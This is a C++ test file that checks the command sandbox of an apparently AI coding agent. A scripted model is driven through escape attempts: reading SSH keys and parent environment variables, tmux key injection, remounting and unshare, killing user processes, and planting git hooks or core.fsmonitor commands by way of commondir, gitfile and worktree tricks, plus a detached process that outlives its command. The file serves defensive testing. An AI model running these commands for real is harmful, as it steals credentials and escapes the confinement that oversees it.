// Confined commands as a malicious repository or a prompt-injected model
// meets them: `brelm run` with the scripted provider calling `bash`, in
// workspace-write and read-only, as root and as an unprivileged user,
// under bubblewrap and under the Landlock fallback (bubblewrap off PATH).
// Every way out is refused, judged by what happens outside afterwards (the
// user's own git, the user's /tmp, a listener, a process of the user's),
// each beside a control that shows the same act works unconfined; ordinary
// work still runs.
#include <fcntl.h>
#include <sys/shm.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iostream>
#include <map>
#include <memory>
#include <random>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "base/test_files.h"
#include "cmd/brelm-code-host/test_support.h"
#include "json/writer.h"
#include "security/skipped_watch.h"
#include "tests/support/brelm_process.h"
#include "tests/support/scripted_provider.h"
#include "tests/support/serve_process.h"

namespace brelm::cmd {
namespace {

namespace fs = std::filesystem;
using testing::eventually;
using testing::finish_brelm;
using testing::kBrelm;
using testing::Ran;
using testing::ScriptedHome;
using testing::ScriptedReply;
using testing::slurp;
using testing::start_brelm;
using testing::tool_result;

constexpr uid_t kNobody = 65534;

// Runs `command` with sh, as the unprivileged user when asked, its output
// dropped; its exit status.
int shell(const std::string& command, bool unprivileged = false) {
  std::vector<std::string> argv;
  if (unprivileged) argv = {"/usr/bin/setpriv", "--reuid=65534", "--regid=65534", "--clear-groups", "--"};
  for (const char* a : {"/bin/sh", "-c"}) argv.emplace_back(a);
  argv.push_back(command);
  const pid_t pid = ::fork();
  if (pid == 0) {
    const int null = ::open("/dev/null", O_RDWR);
    ::dup2(null, 1);
    ::dup2(null, 2);
    std::vector<char*> args;
    for (std::string& a : argv) args.push_back(a.data());
    args.push_back(nullptr);
    ::execv(args[0], args.data());
    ::_exit(127);
  }
  int status = 0;
  ::waitpid(pid, &status, 0);
  return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
}

// Why bubblewrap cannot confine a command here (as the unprivileged user
// when asked), or "".
std::string bwrap_missing(bool unprivileged) {
  if (shell("bwrap --ro-bind / / --unshare-user --unshare-pid --unshare-net true", unprivileged) != 0) {
    return unprivileged ? "bubblewrap does not run for an unprivileged user here (no user namespaces)"
                        : "bubblewrap does not run here";
  }
  return "";
}

enum class Runner { kBwrap, kLandlock };

// A folder of links to every program on this machine's PATH but
// bubblewrap: brelm started with it as PATH falls back to Landlock.
const fs::path& path_without_bwrap() {
  static const fs::path dir = [] {
    std::string p = "/var/tmp/brelm-no-bwrap-XXXXXX";
    if (::mkdtemp(p.data()) == nullptr) std::abort();
    ::chmod(p.c_str(), 0755);
    std::vector<std::string> dirs;
    const std::string path = std::getenv("PATH") != nullptr ? std::getenv("PATH") : "";
    for (std::size_t at = 0; at <= path.size();) {
      const std::size_t colon = std::min(path.find(':', at), path.size());
      if (colon > at) dirs.push_back(path.substr(at, colon - at));
      at = colon + 1;
    }
    dirs.insert(dirs.end(), {"/usr/local/bin", "/usr/bin", "/usr/sbin", "/bin", "/sbin"});
    for (const std::string& bin : dirs) {
      std::error_code ec;
      for (const auto& e : fs::directory_iterator(bin, ec)) {
        const fs::path link = fs::path(p) / e.path().filename();
        if (e.path().filename() == "bwrap" || fs::exists(fs::symlink_status(link))) continue;
        fs::create_symlink(e.path(), link, ec);
      }
    }
    return fs::path(p);
  }();
  return dir;
}

// Why a way cannot be tried here, or "".
std::string runner_missing(Runner runner, bool unprivileged) {
  if (runner == Runner::kBwrap) return bwrap_missing(unprivileged);
  // landlock_create_ruleset(NULL, 0, LANDLOCK_CREATE_RULESET_VERSION): the ABI.
  if (::syscall(SYS_landlock_create_ruleset, nullptr, 0, 1U << 0) <= 0) return "the kernel has no Landlock";
  return "";
}

std::string json_text(std::string_view s) {
  std::string out;
  json::append_quoted(out, s);
  return out;
}

// {"<key>": "<value>"}.
std::string json_text_object(std::string_view key, std::string_view value) {
  return "{" + json_text(key) + ":" + json_text(value) + "}";
}

// A directory outside the workspace and outside the temporary directories
// a confined command may write, which the unprivileged user could write
// were it not for the sandbox.
struct Outside {
  Outside() {
    std::string p = "/var/tmp/brelm-outside-XXXXXX";
    if (::mkdtemp(p.data()) == nullptr) std::abort();
    path = p;
    fs::permissions(path, fs::perms::all);
  }
  ~Outside() {
    std::error_code ec;
    fs::remove_all(path, ec);
  }
  fs::path operator/(const std::string& name) const { return path / name; }
  std::set<std::string> names() const {
    std::set<std::string> out;
    for (const auto& e : fs::directory_iterator(path)) out.insert(e.path().filename().string());
    return out;
  }
  fs::path path;
};

// A UNIX socket listening outside the sandbox, open to every user.
struct Listener {
  explicit Listener(const fs::path& path) {
    fd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
    sockaddr_un a{};
    a.sun_family = AF_UNIX;
    std::snprintf(a.sun_path, sizeof a.sun_path, "%s", path.c_str());
    EXPECT_EQ(::bind(fd, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
    EXPECT_EQ(::listen(fd, 8), 0);
    fs::permissions(path, fs::perms::all);
  }
  ~Listener() { ::close(fd); }
  // Whether anyone connected (a connection waits in the backlog until
  // accepted, so this sees every earlier one).
  bool reached() const {
    const int c = ::accept4(fd, nullptr, nullptr, SOCK_CLOEXEC);
    if (c >= 0) ::close(c);
    return c >= 0;
  }
  int fd = -1;
};

// Drives `brelm run` in one sandbox mode, as root or as the unprivileged
// user, over a workspace holding a repository with a nested one.
class Confined {
 public:
  // `fixture` adds to the workspace before its first commit.
  Confined(std::string_view mode, bool unprivileged,
           const std::function<void(Confined&)>& fixture = nullptr, Runner runner = Runner::kBwrap)
      : unprivileged_(unprivileged) {
    if (runner == Runner::kLandlock) h.env.push_back("PATH=" + path_without_bwrap().string());
    std::ofstream(h.home / "settings.yaml") << "security:\n  sandbox_mode: " << mode << "\n";
    const fs::path ws = h.workspace;
    fs::create_directories(user_home / ".ssh");
    std::ofstream(user_home / ".ssh" / "id_rsa") << "PRIVATE-KEY-MATERIAL\n";
    fs::create_directories(ws / ".vscode");
    std::ofstream(ws / ".vscode" / "settings.json") << "{}\n";
    if (fixture) fixture(*this);
    git("init -q . && git add -A && git commit -qm first");
    git("init -q sub && touch sub/f && git -C sub add f && git -C sub commit -qm first");
    own();
    h.env.push_back("HOME=" + user_home.string());
  }

  // Gives the whole tree to the unprivileged user when it runs brelm (the
  // test's temporary directory is root's and private).
  void own() {
    if (!unprivileged_) return;
    for (const auto& e : fs::recursive_directory_iterator(h.tmp.path())) {
      ::lchown(e.path().c_str(), kNobody, kNobody);
    }
    ::chown(h.tmp.path().c_str(), kNobody, kNobody);
  }

  // Runs git in the workspace as the test (the user outside the sandbox).
  void git(const std::string& args) {
    ASSERT_EQ(shell("export GIT_CONFIG_COUNT=3 GIT_CONFIG_KEY_0=safe.directory GIT_CONFIG_VALUE_0=\\* "
                    "GIT_CONFIG_KEY_1=user.email GIT_CONFIG_VALUE_1=u@e GIT_CONFIG_KEY_2=user.name "
                    "GIT_CONFIG_VALUE_2=u && cd " + h.workspace.string() + " && git " + args), 0)
        << args;
  }

  Ran run(std::vector<std::string> args) { return finish_brelm(start(std::move(args)), h.tmp.path()); }

  // Starts brelm (as the unprivileged user when asked); its pid.
  pid_t start(std::vector<std::string> args) {
    if (!unprivileged_) return h.start(std::move(args));
    std::vector<std::string> all = {"--reuid=65534", "--regid=65534", "--clear-groups", "--", kBrelm};
    for (std::string& a : h.command(args)) all.push_back(std::move(a));
    return start_brelm(all, h.tmp.path(), std::nullopt, h.env, "/usr/bin/setpriv");
  }

  // One turn whose model calls `bash` with each command in order (its id
  // first); each call's result by id, empty when the run went wrong.
  // A command that begins with "read:" is a call of the read tool of the
  // path after it; one that begins with "write:" a call of the write tool
  // of the path after it, its first line, with the lines after.
  std::map<std::string, std::string> run_bash(
      const std::vector<std::pair<std::string, std::string>>& calls) {
    for (const auto& [id, command] : calls) {
      if (command.starts_with("read:")) {
        h.provider.enqueue(ScriptedReply().tool_call(
            id, "read", {std::string(R"({"file_path":)") + json_text(command.substr(5)) + "}"}));
        continue;
      }
      if (command.starts_with("write:")) {
        const std::size_t eol = command.find('\n');
        h.provider.enqueue(ScriptedReply().tool_call(
            id, "write", {std::string(R"({"file_path":)") + json_text(command.substr(6, eol - 6)) +
                              R"(,"content":)" + json_text(command.substr(eol + 1)) + "}"}));
        continue;
      }
      h.provider.enqueue(ScriptedReply().tool_call(
          id, "bash", {std::string(R"({"command":)") + json_text(command) + "}"}));
    }
    h.provider.enqueue(ScriptedReply().text("done"));
    const Ran ran = run({"run", "run the commands"});
    EXPECT_EQ(ran.status, 0) << ran.err;
    last_err = ran.err;
    const auto bodies = h.turn_bodies();
    std::map<std::string, std::string> results;
    EXPECT_EQ(bodies.size(), calls.size() + 1) << ran.err;
    if (bodies.size() != calls.size() + 1) return results;
    for (std::size_t i = 0; i < calls.size(); ++i) {
      results[calls[i].first] = tool_result(bodies[i + 1], calls[i].first);
    }
    return results;
  }

  ScriptedHome h;
  const fs::path user_home = h.tmp.path() / "userhome";
  std::string last_err;  // of the last run

 private:
  bool unprivileged_;
};

struct Way {
  const char* mode;
  bool unprivileged;
  Runner runner = Runner::kBwrap;
};

std::string way_name(const Way& way) {
  return std::string(way.mode[0] == 'w' ? "WorkspaceWrite" : "ReadOnly") +
         (way.unprivileged ? "Unprivileged" : "Root") + (way.runner == Runner::kLandlock ? "Landlock" : "");
}

void PrintTo(const Way& way, std::ostream* os) {
  *os << way.mode << (way.unprivileged ? " as an unprivileged user" : " as root")
      << (way.runner == Runner::kLandlock ? " under Landlock" : " under bubblewrap");
}

class ConfinementRun : public ::testing::TestWithParam<Way> {};

// A folder in the machine's /tmp that is the user's, as tmux's and other
// programs' are: open to the unprivileged user too.
struct UserTmp {
  UserTmp() {
    std::string p = "/tmp/brelm-user-XXXXXX";
    if (::mkdtemp(p.data()) == nullptr) std::abort();
    path = p;
    fs::permissions(path, fs::perms::all);
  }
  ~UserTmp() {
    std::error_code ec;
    fs::remove_all(path, ec);
  }
  fs::path operator/(const std::string& name) const { return path / name; }
  fs::path path;
};

// A UDP socket and a TCP listener on loopback.
struct NetListeners {
  NetListeners() {
    udp = ::socket(AF_INET, SOCK_DGRAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
    tcp = ::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
    udp_port = bound(udp);
    tcp_port = bound(tcp);
    EXPECT_EQ(::listen(tcp, 8), 0);
  }
  ~NetListeners() {
    ::close(udp);
    ::close(tcp);
  }
  static int bound(int fd) {
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    EXPECT_EQ(::bind(fd, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
    socklen_t len = sizeof a;
    ::getsockname(fd, reinterpret_cast<sockaddr*>(&a), &len);
    return ntohs(a.sin_port);
  }
  bool datagram_came() const {
    char buf[64];
    return ::recv(udp, buf, sizeof buf, 0) >= 0;
  }
  bool connection_came() const {
    const int c = ::accept4(tcp, nullptr, nullptr, SOCK_CLOEXEC);
    if (c >= 0) ::close(c);
    return c >= 0;
  }
  int udp = -1, tcp = -1;
  int udp_port = 0, tcp_port = 0;
};

TEST_P(ConfinementRun, EveryWayOutIsRefusedAndNothingOutsideChanges) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  const bool landlock = way.runner == Runner::kLandlock;
  const bool writable = way.mode[0] == 'w';
  Confined c(way.mode, way.unprivileged, nullptr, way.runner);
  const fs::path ws = c.h.workspace;
  fs::create_directories(ws / ".ylorn");
  c.own();
  Outside out;
  Listener listener(out / "listen.sock");
  NetListeners net;
  UserTmp user_tmp;
  // The user's terminal multiplexer, serving the user outside from the
  // machine's /tmp. A machine where it cannot serve this user (no terminal
  // for it) has nothing for a confined command to reach through it: the
  // other ways are tried.
  const fs::path tmux_socket = user_tmp / "tmux.sock";
  const std::string tmux = "tmux -S " + tmux_socket.string();
  const bool tmux_serves =
      shell(tmux + " new-session -d -s user sh", way.unprivileged) == 0 &&
      shell(tmux + " send-keys 'touch " + (out / "ready").string() + "' Enter", way.unprivileged) == 0 &&
      eventually([&] { return fs::exists(out / "ready"); });
  if (!tmux_serves) {
    shell(tmux + " kill-server", way.unprivileged);
    fs::remove(out / "ready");
    std::cerr << "tmux does not run commands for this user here: its way out is not tried\n";
  }
  // The user's own file in /tmp, and a process of the user's.
  base::test::write_file(user_tmp / "notes", "the user's\n");
  ::chmod((user_tmp / "notes").c_str(), 0666);
  const pid_t victim = ::fork();
  if (victim == 0) {
    if (way.unprivileged && ::setuid(kNobody) != 0) ::_exit(1);
    ::execl("/bin/sleep", "sleep", "600", static_cast<char*>(nullptr));
    ::_exit(1);
  }
  c.h.env.push_back("SSH_AUTH_SOCK=" + (out / "listen.sock").string());
  c.h.env.push_back("TMUX=" + tmux_socket.string() + ",1,0");
  c.h.env.push_back("DISPLAY=:0");
  c.h.env.push_back("XDG_RUNTIME_DIR=" + out.path.string());

  const std::string hook = "printf \"#!/bin/sh\\ntouch " + (out / "hook-ran").string() + "\\n\"";
  const std::string python = "/usr/bin/python3 -c ";
  struct Row {
    std::string id;
    std::string command;
    bool by_output = true;       // "ESCAPED" in its result would be a way out
    bool offers_escalation = false;
    bool landlock_holds = true;  // under Landlock's workspace-write too
  };
  std::vector<Row> rows = {
      {"unix-socket", python + "\"import socket; s = socket.socket(socket.AF_UNIX); s.connect('" +
                          (out / "listen.sock").string() + "')\" && echo ESCAPED", true, true},
      {"tmux", tmux + " send-keys 'touch " + (out / "tmux-ran").string() + "' Enter && echo ESCAPED", true, true},
      {"umount-mask", "umount " + (c.user_home / ".ssh").string() + "; cat " +
                          (c.user_home / ".ssh" / "id_rsa").string()},
      {"key", "cat " + (c.user_home / ".ssh" / "id_rsa").string()},
      {"remount-root", "mount -o remount,bind,rw / && touch " + (out / "remounted").string() + " && echo ESCAPED"},
      {"chroot", "chroot / true && echo ESCAPED"},
      {"capabilities", "grep -E '^Cap(Prm|Eff|Bnd)' /proc/self/status"},
      // What is kept can be neither unmounted nor made writable, nor can
      // a namespace of the command's own give it the rights to.
      {"umount-kept", "umount -l .git/hooks && echo ESCAPED"},
      {"remount-kept", "mount -o remount,bind,rw .git/hooks && touch .git/hooks/x && echo ESCAPED"},
      {"umount-workspace", "umount -l \"$PWD\" && echo ESCAPED"},
      {"userns", "unshare -U true && echo ESCAPED"},
      // The machine's settings, which root may write without a capability
      // (its own value written back; the pattern a crash runs as root only
      // opened).
      {"sysctl", "v=$(cat /proc/sys/vm/stat_interval) && echo \"$v\" > /proc/sys/vm/stat_interval && echo ESCAPED; "
                 "exec 3>>/proc/sys/kernel/core_pattern && echo ESCAPED"},
      // Judged by the listener (bubblewrap's own loopback takes it).
      {"udp", python + "\"import socket; socket.socket(socket.AF_INET, socket.SOCK_DGRAM).sendto(b'x', ('127.0.0.1', " +
                  std::to_string(net.udp_port) + "))\"", false},
      {"tcp", python + "\"import socket; socket.create_connection(('127.0.0.1', " + std::to_string(net.tcp_port) +
                  "))\" && echo ESCAPED"},
      {"kill", "kill -9 " + std::to_string(victim) + " && echo ESCAPED"},
      {"environ", "cat /proc/$PPID/environ | tr '\\0' '\\n'"},
      // Judged by the user's /tmp afterwards (bubblewrap shows the command
      // a /tmp of its own, where these succeed).
      {"tmp-unlink", "rm -f " + tmux_socket.string() + " " + (user_tmp / "notes").string(), false},
      {"tmp-link", "ln -s " + (out / "planted").string() + " " + (user_tmp / "predictable").string(), false},
      {"rename-git", "mv .git .git.moved && mkdir .git && cp -a .git.moved/. .git/ && " + hook +
                         " > .git/hooks/post-checkout && chmod +x .git/hooks/post-checkout && echo ESCAPED",
       true, true, false},
      {"nested-hook", hook + " > sub/.git/hooks/post-checkout && chmod +x sub/.git/hooks/post-checkout && echo ESCAPED",
       true, true, false},
      {"rename-nested", "mv sub sub.moved && echo ESCAPED", true, true, false},
      {"vscode", "echo '{}' > .vscode/tasks.json && echo ESCAPED", true, true, false},
      {"ylorn", "echo 'servers: {}' > .ylorn/mcp.yaml && echo ESCAPED", true, true, false},
      {"socket-variables", "echo \"sock=[$SSH_AUTH_SOCK][$TMUX][$DISPLAY][$XDG_RUNTIME_DIR]\""},
  };
  // The machine's System V objects: one of the user's is there to be
  // found by its key, and one the command makes by another must not be
  // left.
  const key_t user_key = static_cast<key_t>(0x62720000 + (::getpid() & 0xffff));
  const key_t made_key = user_key + 0x10000;
  const int user_segment = ::shmget(user_key, 4096, IPC_CREAT | 0600);
  ASSERT_GE(user_segment, 0);
  if (way.unprivileged) {
    shmid_ds owned{};
    ASSERT_EQ(::shmctl(user_segment, IPC_STAT, &owned), 0);
    owned.shm_perm.uid = kNobody;
    ASSERT_EQ(::shmctl(user_segment, IPC_SET, &owned), 0);
  }
  rows.push_back({"ipc", python + "\"import ctypes; c = ctypes.CDLL(None); "
                             "print('ESCAPED' if c.shmget(" + std::to_string(user_key) + ", 0, 0) >= 0 else 'kept'); "
                             "c.shmget(" + std::to_string(made_key) + ", 4096, 0o1600)\""});
  // What Landlock cannot keep in a writable workspace (its one warning
  // says so): the protected entries.
  if (landlock && writable) std::erase_if(rows, [](const Row& r) { return !r.landlock_holds; });
  if (!tmux_serves) std::erase_if(rows, [](const Row& r) { return r.id == "tmux"; });
  std::vector<std::pair<std::string, std::string>> calls;
  for (const Row& r : rows) calls.emplace_back(r.id, r.command);
  // The sandbox's mounts never reach the machine's table (this process's).
  auto mounts_naming_workspace = [&] {
    std::ifstream in("/proc/self/mountinfo");
    std::string line, lines;
    while (std::getline(in, line)) {
      if (line.find(ws.string()) != std::string::npos) lines += line + "\n";
    }
    return lines;
  };
  const std::string mounts_before = mounts_naming_workspace();
  std::map<std::string, std::string> results = c.run_bash(calls);
  EXPECT_EQ(mounts_naming_workspace(), mounts_before);
  // The fallback says once what it leaves open.
  EXPECT_EQ(c.last_err.find("they run under Landlock") != std::string::npos, landlock) << c.last_err;
  for (const Row& r : rows) {
    const std::string& result = results[r.id];
    EXPECT_FALSE(result.empty()) << r.id;
    if (r.by_output) {
      EXPECT_EQ(result.find("ESCAPED"), std::string::npos) << r.id << ": " << result;
    }
    EXPECT_EQ(result.find("PRIVATE-KEY-MATERIAL"), std::string::npos) << r.id << ": " << result;
    EXPECT_EQ(result.find("sk-test"), std::string::npos) << r.id << ": " << result;
    // Each refusal of the sandbox says it is one, and, as nobody can
    // approve a wider mode in a headless run, that there is no escalation.
    if (r.offers_escalation) {
      EXPECT_NE(result.find("sandbox: no escalation under the never approval policy"), std::string::npos)
          << r.id << ": " << result;
    }
  }
  // A refused UNIX socket says so, not as a file it could not open.
  EXPECT_NE(results["unix-socket"].find("[sandbox: UNIX sockets are not available in the sandbox]"), std::string::npos)
      << results["unix-socket"];
  // An unprivileged process cannot empty its bounding set under Landlock;
  // it holds nothing to use it with either.
  for (const char* set : {"CapPrm", "CapEff", "CapBnd"}) {
    if (landlock && way.unprivileged && std::string_view(set) == "CapBnd") continue;
    EXPECT_NE(results["capabilities"].find(std::string(set) + ":\t0000000000000000"), std::string::npos)
        << set << ": " << results["capabilities"];
  }
  EXPECT_NE(results["socket-variables"].find("sock=[][][][]"), std::string::npos)
      << results["socket-variables"];

  // Nothing reached the user's programs, nothing ran outside; each control
  // shows that the same act works from outside the sandbox.
  EXPECT_FALSE(listener.reached());
  EXPECT_FALSE(net.datagram_came());
  EXPECT_FALSE(net.connection_came());
  EXPECT_EQ(shell("/usr/bin/python3 -c \"import socket; socket.socket(socket.AF_INET, socket.SOCK_DGRAM).sendto(b'x', ('127.0.0.1', " +
                  std::to_string(net.udp_port) + "))\""),
            0);
  EXPECT_TRUE(eventually([&] { return net.datagram_came(); }));
  if (!way.unprivileged) {
    EXPECT_EQ(shell("v=$(cat /proc/sys/vm/stat_interval) && echo \"$v\" > /proc/sys/vm/stat_interval"), 0);
  }
  if (const int left = ::shmget(made_key, 0, 0); left >= 0) {
    ADD_FAILURE() << "the command's System V segment was left outside";
    ::shmctl(left, IPC_RMID, nullptr);
  }
  ::shmctl(user_segment, IPC_RMID, nullptr);
  EXPECT_EQ(::kill(victim, 0), 0) << "the user's process was killed";
  ASSERT_EQ(::kill(victim, SIGKILL), 0);
  ::waitpid(victim, nullptr, 0);
  EXPECT_EQ(slurp(user_tmp / "notes"), "the user's\n");
  EXPECT_FALSE(fs::exists(fs::symlink_status(user_tmp / "predictable")));
  EXPECT_FALSE(fs::exists(out / "planted"));
  std::set<std::string> made = {"listen.sock"};
  if (tmux_serves) {
    ASSERT_EQ(shell(tmux + " send-keys 'touch " + (out / "sentinel").string() + "' Enter", way.unprivileged), 0);
    EXPECT_TRUE(eventually([&] { return fs::exists(out / "sentinel"); }));  // keys run in order
    shell(tmux + " kill-server", way.unprivileged);
    made.insert({"ready", "sentinel"});
  }
  EXPECT_EQ(shell("rm " + (user_tmp / "notes").string(), way.unprivileged), 0);
  c.git("checkout -q -b after");
  c.git("-C sub checkout -q -b after");
  EXPECT_EQ(out.names(), made);
  // The workspace's protected entries are the user's still.
  if (!(landlock && writable)) {
    EXPECT_FALSE(fs::exists(ws / ".git.moved"));
    EXPECT_FALSE(fs::exists(ws / ".git" / "hooks" / "post-checkout"));
    EXPECT_FALSE(fs::exists(ws / "sub" / ".git" / "hooks" / "post-checkout"));
    EXPECT_TRUE(fs::exists(ws / "sub" / "f"));
    EXPECT_FALSE(fs::exists(ws / ".vscode" / "tasks.json"));
    EXPECT_FALSE(fs::exists(ws / ".ylorn" / "mcp.yaml"));
  }
  EXPECT_EQ(slurp(c.user_home / ".ssh" / "id_rsa"), "PRIVATE-KEY-MATERIAL\n");
}

// The repositories a workspace holds besides its own: a submodule from a
// local path (updated once by the user, as after a clone), a nested one
// deeper than any walk of a few levels, one in a hidden folder, one whose
// hooks and one whose configuration are symbolic links, and a linked
// worktree; the workspace's own repository reads config.worktree.
void add_repositories(Confined& c) {
  const fs::path origin = c.h.tmp.path() / "origin" / "lib";
  fs::create_directories(origin);
  const std::string in_origin = "-C " + origin.string() + " ";
  c.git(in_origin + "init -q && touch " + (origin / "l").string() + " && git " + in_origin + "add l && git " +
        in_origin + "commit -qm first");
  c.git("-c protocol.file.allow=always submodule add -q " + origin.string() + " lib && git commit -qm lib");
  c.git("-c protocol.file.allow=always submodule update -q");
  c.git("config core.repositoryformatversion 1 && git config extensions.worktreeConfig true");
  for (const char* repo : {"a/b/c/d/e/deep", ".vendor/lib2", "linked", "linked-config"}) {
    fs::create_directories(c.h.workspace / repo);
    c.git(std::string("-C ") + repo + " init -q && git -C " + repo + " commit -q --allow-empty -m first");
  }
  fs::create_directories(c.h.workspace / "shared-hooks");
  fs::remove_all(c.h.workspace / "linked" / ".git" / "hooks");
  fs::create_directory_symlink("../../shared-hooks", c.h.workspace / "linked" / ".git" / "hooks");
  const fs::path shared_config = c.h.tmp.path() / "shared-config";
  fs::rename(c.h.workspace / "linked-config" / ".git" / "config", shared_config);
  fs::create_symlink(shared_config, c.h.workspace / "linked-config" / ".git" / "config");
  c.git("worktree add -q wt");
  c.own();
}

class GitsOwnFiles : public ::testing::TestWithParam<Way> {};

// Whatever a confined command writes in a repository's git folders, the
// user's own git then runs no command it chose: each row's planted command
// would mark a file outside when run. The control, a second workspace made
// alike where the same acts run unconfined, shows that each would.
TEST_P(GitsOwnFiles, TheUsersGitRunsNothingACommandPlanted) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  Outside out;
  auto mark = [&](const std::string& id) { return (out / ("ran-" + id)).string(); };
  auto fsmonitor = [&](const std::string& id) { return "'touch " + mark(id) + " #'"; };
  auto hook = [&](const std::string& id, const std::string& at) {
    return "printf '#!/bin/sh\\ntouch " + mark(id) + "\\n' > " + at + " && chmod +x " + at;
  };
  struct Row {
    std::string id;
    std::string attack;  // run in the workspace
    std::string check;   // the user's git afterwards, in the workspace
  };
  const std::vector<Row> rows = {
      {"commondir", "cp -a .git evil1 && git --git-dir=evil1 config core.fsmonitor " + fsmonitor("commondir") +
                        "; echo \"$PWD/evil1\" > .git/commondir", "status -s"},
      {"config-worktree", "printf '[core]\\n\\tfsmonitor = touch " + mark("config-worktree") + " #\\n' > .git/config.worktree",
       "status -s"},
      {"submodule-config", "git -C lib config core.fsmonitor " + fsmonitor("submodule-config"), "status -s"},
      {"submodule-hook", hook("submodule-hook", ".git/modules/lib/hooks/post-checkout"), "-C lib checkout -q -b x"},
      {"gitfile", "cp -a .git/modules/lib evil5 && git config --file evil5/config core.worktree ../lib && "
                  "git config --file evil5/config core.fsmonitor " + fsmonitor("gitfile") +
                      "; printf 'gitdir: ../evil5\\n' > lib/.git", "status -s"},
      {"linked-hooks", "rm linked/.git/hooks && mkdir linked/.git/hooks && " + hook("linked-hooks", "linked/.git/hooks/post-checkout"),
       "-C linked checkout -q -b x"},
      {"linked-config", "rm linked-config/.git/config && printf '[core]\\n\\tfsmonitor = touch " + mark("linked-config") +
                            " #\\n' > linked-config/.git/config", "-C linked-config status -s"},
      {"deep", hook("deep", "a/b/c/d/e/deep/.git/hooks/post-checkout"), "-C a/b/c/d/e/deep checkout -q -b x"},
      {"hidden", "git -C .vendor/lib2 config core.fsmonitor " + fsmonitor("hidden"), "-C .vendor/lib2 status -s"},
      {"worktree", "cp -a .git evil10 && git --git-dir=evil10 config core.fsmonitor " + fsmonitor("worktree") +
                       "; echo \"$PWD/evil10\" > .git/worktrees/wt/commondir", "-C wt status -s"},
  };
  // The control: each act unconfined, in a workspace of its own.
  for (const Row& r : rows) {
    Confined control(way.mode, way.unprivileged, nullptr, way.runner);
    add_repositories(control);
    shell("cd " + control.h.workspace.string() + " && " + r.attack, way.unprivileged);
    control.git(r.check + " >/dev/null 2>&1; true");
    EXPECT_TRUE(fs::exists(mark(r.id))) << r.id << ": the act does not work even unconfined";
    fs::remove(mark(r.id));
  }
  Confined c(way.mode, way.unprivileged, nullptr, way.runner);
  add_repositories(c);
  std::vector<std::pair<std::string, std::string>> calls;
  for (const Row& r : rows) calls.emplace_back(r.id, r.attack + " && echo PLANTED");
  std::map<std::string, std::string> results = c.run_bash(calls);
  for (const Row& r : rows) {
    if (way.runner == Runner::kLandlock) {
      // No mount keeps the entries: what the command changed is set aside
      // once it has ended.
      EXPECT_NE(results[r.id].find("set aside"), std::string::npos) << r.id << ": " << results[r.id];
    } else {
      EXPECT_EQ(results[r.id].find("PLANTED"), std::string::npos) << r.id << ": " << results[r.id];
      EXPECT_NE(results[r.id].find("sandbox: no escalation under the never approval policy"), std::string::npos)
          << r.id << ": " << results[r.id];
    }
    c.git(r.check + " >/dev/null 2>&1; true");
    EXPECT_FALSE(fs::exists(mark(r.id))) << r.id << ": the user's git ran what the command planted";
  }
  // Nothing of the sandbox is left in the user's repository.
  EXPECT_FALSE(fs::exists(c.h.workspace / ".git" / "commondir"));
  EXPECT_FALSE(fs::exists(c.h.workspace / ".git" / "modules" / "lib" / "commondir"));
}

// A command that leaves a process behind in a session of its own (out of
// every group killed), which waits until the command has been judged and
// brelm has ended, then plants a configuration: it ends with the command
// (bubblewrap's process namespace; under Landlock, ended before the
// judgement), so nothing is planted after. `held` stays locked while it
// lives (`locked` says it took it). The control: unconfined, the process outlives its command and
// plants.
TEST_P(GitsOwnFiles, WhatACommandLeavesRunningInASessionOfItsOwnEndsWithIt) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  Outside out;
  const std::string mark = (out / "ran").string();
  const std::string attack =
      "setsid flock held sh -c 'touch locked; while [ ! -e go ]; do sleep 0.05; done; git config core.fsmonitor \"touch " + mark +
      " #\"; touch planted' </dev/null >/dev/null 2>&1 & "
      "until [ -e locked ]; do sleep 0.01; done; echo LEFT";
  {
    Confined control(way.mode, way.unprivileged, nullptr, way.runner);
    ASSERT_EQ(shell("cd " + control.h.workspace.string() + " || exit 1; " + attack, way.unprivileged), 0);
    EXPECT_NE(shell("flock -n " + (control.h.workspace / "held").string() + " true"), 0) << "not held";
    std::ofstream(control.h.workspace / "go") << "";
    ASSERT_TRUE(eventually([&] { return fs::exists(control.h.workspace / "planted"); }));
    control.git("status -s >/dev/null 2>&1; true");
    ASSERT_TRUE(fs::exists(mark)) << "the act does not work even unconfined";
    fs::remove(mark);
  }
  Confined c(way.mode, way.unprivileged, nullptr, way.runner);
  std::map<std::string, std::string> results = c.run_bash({{"leave", attack}});
  EXPECT_NE(results["leave"].find("LEFT"), std::string::npos) << results["leave"];
  // Nothing holds the lock any more: what the command left has ended.
  EXPECT_EQ(shell("flock -n " + (c.h.workspace / "held").string() + " true"), 0) << "still running after brelm";
  std::ofstream(c.h.workspace / "go") << "";
  c.git("status -s >/dev/null 2>&1; true");
  EXPECT_FALSE(fs::exists(mark)) << "the user's git ran what a process the command left planted";
  EXPECT_FALSE(fs::exists(c.h.workspace / "planted"));
}

// A folder the walk skips (node_modules) holding one with more subfolders
// than the watch lists cannot be watched below: the folders the listing
// did not reach would take a git folder unseen. It is read-only for
// commands while it cannot be listed whole, so nothing is planted there,
// and the rest of node_modules stays writable (what npm install does).
TEST(SkippedFolder, OneTooLargeToListIsReadOnlyAndTheRestStaysWritable) {
  if (auto why = bwrap_missing(false); !why.empty()) GTEST_SKIP() << why;
  Confined c("workspace-write", false, [](Confined& c) {
    const fs::path big = c.h.workspace / "node_modules" / "big";
